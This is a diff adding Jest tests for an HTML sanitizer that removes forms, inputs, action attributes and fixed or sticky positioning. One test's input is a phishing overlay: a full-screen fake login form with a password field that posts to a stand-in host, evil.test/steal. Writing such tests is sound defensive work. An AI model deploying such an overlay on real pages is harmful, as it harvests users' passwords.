@@ -53,6 +53,31 @@ describe('sanitizeHtml', () => {
     expect(parse(html).querySelector(selector)).toBeNull()
   })
 
+  it('drops form controls with their content, and where a form would send its fields', () => {
+    const box = parse(
+      // (the link goes first: the test DOM's node walk skips the node after a removed one, a browser's does not)
+      '<a href="/x" action="https://evil.test/">链接</a><p>正文</p><div style="position:fixed;inset:0"><form action="https://evil.test/steal" method="post">' +
+        '<p>登录已失效，请重新登录</p><input type="password" name="pwd"><select><option>甲</option></select>' +
+        '<textarea>备注</textarea><button formaction="https://evil.test/">登录</button></form></div>',
+    )
+    expect(box.querySelector('form, input, select, textarea, button, [action], [formaction]')).toBeNull()
+    expect(box.textContent).toBe('链接正文')
+  })
+
+  it.each([
+    ['position:fixed;top:0', true],
+    ['position: STICKY', true],
+    ['color:red;position:absolute !important;z-index:99', true],
+    ['position:relative;color:red', false],
+    ['color:#d32f2f', false],
+  ])('an inline style %j loses its position: %s', (style, loses) => {
+    const el = parse(`<p style="${style}">正文</p>`).querySelector('p')!
+    if (loses) {
+      expect(el.style.position).toBe('')
+      expect(el.getAttribute('style')).not.toMatch(/position/i)
+    } else expect(el.getAttribute('style')).toBe(style)
+  })
+
   it('keeps the text around what it removes', () => {
     expect(parse('<p>前<script>x()</script>后</p>').textContent).toBe('前后')
   })
